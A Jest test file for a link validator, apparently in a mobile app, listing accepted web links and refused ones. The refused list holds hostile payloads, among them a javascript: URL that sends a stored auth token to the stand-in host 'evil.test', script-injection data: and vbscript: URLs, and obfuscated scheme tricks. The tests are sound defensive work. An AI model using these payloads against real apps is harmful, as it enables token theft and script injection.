import { isWebLink } from './web-link';

describe('links from the service that are opened', () => {
  test.each([
    'http://cdn.example/files/report.pdf',
    'https://cdn.example/files/report.pdf?sig=a%20b#page=2',
    'HTTP://CDN.EXAMPLE/REPORT.PDF',
    'HtTpS://cdn.example/x',
    'https://127.0.0.1:4000/uploads/abc',
    'https://user@cdn.example/x',
    'https://cdn.example/my file.pdf',
  ])('%j', (link) => {
    expect(isWebLink(link)).toBe(true);
  });
});

describe('links from the service that are refused', () => {
  test.each([
    ['javascript', 'javascript:fetch("//evil.test/?"+localStorage.auth_token)'],
    ['mixed-case javascript', 'JaVaScRiPt:alert(1)'],
    ['vbscript', 'vbscript:msgbox(1)'],
    ['data', 'data:text/html,<script>alert(1)</script>'],
    ['file', 'file:///data/data/com.vexa.mobile/shared_prefs/x.xml'],
    ['blob', 'blob:https://cdn.example/3f2a'],
    ['content', 'content://com.android.providers/downloads/1'],
    ['intent', 'intent://scan/#Intent;scheme=zxing;end'],
    ['mailto', 'mailto:someone@example.com'],
    ['leading space', ' javascript:alert(1)'],
    ['leading tab', '\tjavascript:alert(1)'],
    ['tab inside the scheme', 'java\tscript:alert(1)'],
    ['newline inside the scheme', 'java\nscript:alert(1)'],
    ['leading NUL', '\u0000javascript:alert(1)'],
    ['leading non-breaking space', '\u00a0https://cdn.example/x'],
    ['space before a web link', ' https://cdn.example/x'],
    ['control character inside a web link', 'https://cdn.example/\u0000x'],
    ['newline inside a web link', 'https://cdn.example/a\nb'],
    ['C1 control inside a web link', 'https://cdn.example/\u0085x'],
    ['http look-alike scheme', 'https-evil://cdn.example/x'],
    ['no slashes', 'https:cdn.example/x'],
    ['one slash', 'https:/cdn.example/x'],
    ['no host', 'https:///x'],
    ['scheme only', 'https://'],
    ['scheme-relative', '//cdn.example/x'],
    ['relative path', '/uploads/report.pdf'],
    ['bare name', 'report.pdf'],
    ['empty', ''],
    ['blank', '   '],
  ])('%s', (_, link) => {
    expect(isWebLink(link)).toBe(false);
  });
});
